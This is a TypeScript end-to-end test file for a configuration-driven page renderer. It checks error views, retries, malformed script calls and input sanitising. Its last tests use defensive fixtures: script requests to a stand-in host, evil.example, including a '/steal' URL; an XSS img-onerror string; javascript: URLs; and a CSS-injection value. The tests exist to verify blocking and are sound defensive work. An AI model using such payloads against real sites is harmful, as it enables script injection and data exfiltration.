// Journey: a page whose answer, configuration or script calls are broken ends in the error view
// with a retry, or in the page as far as it can be built: never a blank screen or an endless
// loading indicator.
import { describe } from 'vitest';
import { openPage } from './demo_pages';
import { expect, test } from './fixture';

/**
 * Wraps one configuration string in a successful envelope, so that only the configuration can be
 * at fault. The id equals the one the tests open.
 */
const pageAnswer = (configBase64: string) => ({ code: 1, msg: 'success', data: { magic: [{ id: 'bad', title: '', config_base64: configBase64 }] } });

const brokenAnswers: Array<[string, unknown, string]> = [
  ['a configuration that is not Base64', pageAnswer('%%% not base64 %%%'), 'Unknown error'],
  ['Base64 of bytes that are no page', pageAnswer('////'), 'Unknown error'],
  ['a page whose root has no type', pageAnswer('EgA='), 'Unknown error'],
  ['a failure envelope', { code: 500, msg: 'server busy' }, 'server busy'],
  ['an envelope without a code', { msg: 'no code here', data: {} }, 'no code here'],
  ['an empty page list', { code: 1, msg: 'nothing stored', data: { magic: [] } }, 'nothing stored'],
  ['data of the wrong shape', { code: 1, msg: 'odd data', data: 'not a map' }, 'odd data'],
];

const loadingIndicator = '[aria-label="Loading"]';

describe('bad input on a page', () => {
  // The name is skipped in the destructuring because only the test title uses it.
  test.for(brokenAnswers)('%s shows the error view with a retry', async ([, reply, message], { devHost }) => {
    const { page } = await openPage(devHost, 'bad', { answers: [{ path: 'magic/client_oper', params: { magic_id: 'bad' }, reply }] });
    await page.getByText(message, { exact: true }).waitFor();
    const retry = page.getByRole('button', { name: 'Retry' });
    await retry.click();
    // The same answer again: the error view again, not a loading view that stays.
    await page.getByText(message, { exact: true }).waitFor();
    await retry.waitFor();
    // Counting does not wait, so it has to follow the waits for the error view. It rules out an
    // indicator left standing beside the message.
    expect(await page.locator(loadingIndicator).count()).toBe(0);
  });

  test('a retry after a failed answer shows the page once the server answers', async ({ devHost }) => {
    // The counter is compared before it is lowered: the first request sees 1 and gets the failure,
    // the second sees 0 and goes through, as do later ones with negative values.
    let failures = 1;
    // The interception must be in place before the page opens, or the first request would slip
    // past it. The reply has the default HTTP status 200, so the failure lies in the envelope
    // alone.
    await devHost.page.route('**/api/**/magic/client_oper', (route) =>
      failures-- > 0 ? route.fulfill({ json: { code: 500, msg: 'server busy', data: null } }) : route.continue(),
    );
    const { page } = await openPage(devHost, 'demo');
    await page.getByText('server busy').waitFor();
    await page.getByRole('button', { name: 'Retry' }).click();
    await page.getByText('Welcome, Amira').waitFor();
  });

  test('"mError" shows the script\'s message; the retry loads the page data again', async ({ devHost }) => {
    const { page } = await openPage(devHost, 'demo');
    await page.getByText('Taps: 0 · loaded 1 time').waitFor();
    // Without the exact match, any text merely containing this word, in either case, would match
    // too.
    await page.getByText('mError', { exact: true }).click();
    await page.getByText('A demo error: tap Retry to load the page data again').waitFor();
    await page.getByRole('button', { name: 'Retry' }).click();
    // The load count rising from 1 to 2 tells a fresh load of the data from a mere redraw of the
    // page.
    await page.getByText('Taps: 0 · loaded 2 times').waitFor();
  });

  test('a failed page-data request leaves the page as built; script calls of the wrong shape or unknown methods do nothing and answer none', async ({ devHost }) => {
    // The calls are, in order, an unknown method, a numeric id, a plain string in place of an
    // argument object, and a numeric address. Promise.all would reject if one of them did, so the
    // answers appear only if all four resolve. JSON.stringify writes undefined inside an array as
    // null, so the expected text covers both values.
    const calls =
      "${Promise.all([magicCall('mNope', {id: '{pageId}'}), magicCall('mShow', {id: 12}), magicCall('mShowDialog', 'demo_dialog'), magicCall('mReq', {url: 7})])" +
      ".then(function (answers) { {cache}.answers = JSON.stringify(answers); magicCall('mNewData', {id: '{pageId}'}); })}";
    // The page data is given as a path, not as JSON, so it has to be requested. The first text
    // uses typeof, which gives "undefined" for unset data where reading a property would throw.
    const pages = [
      {
        kind: 'page',
        id: 'odd',
        config: {
          type: 'PAGE',
          payload: { data: '/demo/no_such_data?x=1' },
          children: [
            {
              type: 'COLUMN',
              children: [
                { type: 'TEXT', payload: { text: "${'data: ' + typeof {data}}" } },
                { type: 'TEXT', payload: { text: "${'answers: ' + ({cache}.answers || 'none yet')}" } },
                { type: 'BUTTON', payload: { text: 'Call oddly' }, action: calls },
              ],
            },
          ],
        },
      },
    ];
    const { module, page } = await openPage(devHost, 'odd', { pages });
    await page.getByText('answers: none yet').waitFor();
    // The request must have been made before the unset data means anything; earlier, the text
    // would read the same simply because nothing had been asked for yet.
    await expect.poll(async () => (await devHost.calls('common_http_req')).some((call) => JSON.stringify(call.args).includes('no_such_data'))).toBe(true);
    // Nothing was written: the page data stays unset.
    await page.getByText('data: undefined').waitFor();

    await page.getByText('Call oddly').click();
    await page.getByText('answers: [null,null,null,null]').waitFor();
    // Neither "mShow" nor "mShowDialog" may have opened a screen, so the first page's route is
    // still the only one.
    expect(await module.locator('[data-route]').evaluateAll((routes) => routes.map((r) => r.getAttribute('data-route')))).toEqual(['/magic']);
  });

  test('requests a page names for other hosts never reach the host; the script gets a failure', async ({ devHost }) => {
    // The page tries two ways out: the address of its own data, and a script call made by a tap.
    const pages = [
      {
        kind: 'page',
        id: 'elsewhere',
        config: {
          type: 'PAGE',
          payload: { data: 'https://evil.example/data?session=1' },
          children: [
            {
              type: 'COLUMN',
              children: [
                { type: 'TEXT', payload: { text: "${'answer: ' + ({cache}.answer || 'none yet')}" } },
                {
                  type: 'BUTTON',
                  payload: { text: 'Ask elsewhere' },
                  action: "${magicCall('mReq', {url: 'https://evil.example/steal', a: 1}).then(function (text) { {cache}.answer = text; magicCall('mNewData', {id: '{pageId}'}); })}",
                },
              ],
            },
          ],
        },
      },
    ];
    const { page } = await openPage(devHost, 'elsewhere', { pages });
    await page.getByText('Ask elsewhere').click();
    // The refusal resolves the promise with JSON text instead of rejecting it, so the script's
    // "then" runs and can show it.
    await page.getByText('answer: {"code":-1,"msg":""}', { exact: true }).waitFor();
    const requested = (await devHost.calls('common_http_req')).map((call) => (call.args as { url: string }).url);
    // Comparing the filtered list with an empty one makes a failing run print the offending
    // addresses. The slash ending the prefix keeps out a longer host name that merely begins the
    // same way.
    expect(requested.filter((url) => !url.startsWith('https://demo-api.lumo.local/'))).toEqual([]);
    // This also catches the foreign host's name carried inside an address that starts with the
    // permitted prefix.
    expect(requested.some((url) => url.includes('evil.example'))).toBe(false);
  });

  test('server texts stay text; image and background addresses that are not web links are not loaded', async ({ devHost }) => {
    // Parsed as HTML, this would create a bold element and an image whose failed load sets a flag
    // on the window; shown as text, it does neither.
    const markup = '<b>bold</b><img src=x onerror="window.pwned = 1">';
    // The texts cover both origins, a literal and a script's result. The addresses cover a script
    // scheme, a data scheme, and a web link whose quote tries to end the CSS string and add a
    // second image.
    const pages = [
      {
        kind: 'page',
        id: 'markup',
        config: {
          type: 'PAGE',
          children: [
            {
              type: 'COLUMN',
              children: [
                { type: 'TEXT', payload: { text: markup } },
                { type: 'BUTTON', payload: { text: "${'<i>' + 'x' + '</i>'}", bgImage: 'javascript:alert(1)' } },
                { type: 'IMAGE', payload: { url: 'javascript:alert(2)' }, shape: { width: 40, height: 40 } },
                { type: 'IMAGE', payload: { url: 'data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg"/>' }, shape: { width: 40, height: 40 } },
                { type: 'BUTTON', payload: { text: 'quoted', bgImage: 'https://example.com/a.png") , url("https://example.com/b.png' } },
              ],
            },
          ],
        },
      },
    ];
    const { module, page } = await openPage(devHost, 'markup', { pages });
    await page.getByText(markup, { exact: true }).waitFor();
    await page.getByText('<i>x</i>', { exact: true }).waitFor();
    // Both texts are already in sight, so a count of zero is not just an early look. The image
    // nodes count here as well: with their addresses refused, they must not produce an image
    // element.
    expect(await page.locator('b, i, img').count()).toBe(0);
    // The flag is read in the module's frame, because that is the window in which the markup's
    // handler would have run.
    expect(await module.evaluate(() => (window as { pwned?: number }).pwned)).toBeUndefined();
    // The address stays one quoted CSS string: no second image sneaks in.
    const background = await page.getByText('quoted', { exact: true }).locator('..').evaluate((box) => getComputedStyle(box).backgroundImage);
    // Each quote became %22 and each space %20, so the comma and the inner "url(" remain mere
    // characters of a single address.
    expect(background).toBe('url("https://example.com/a.png%22)%20,%20url(%22https://example.com/b.png")');
  });
});
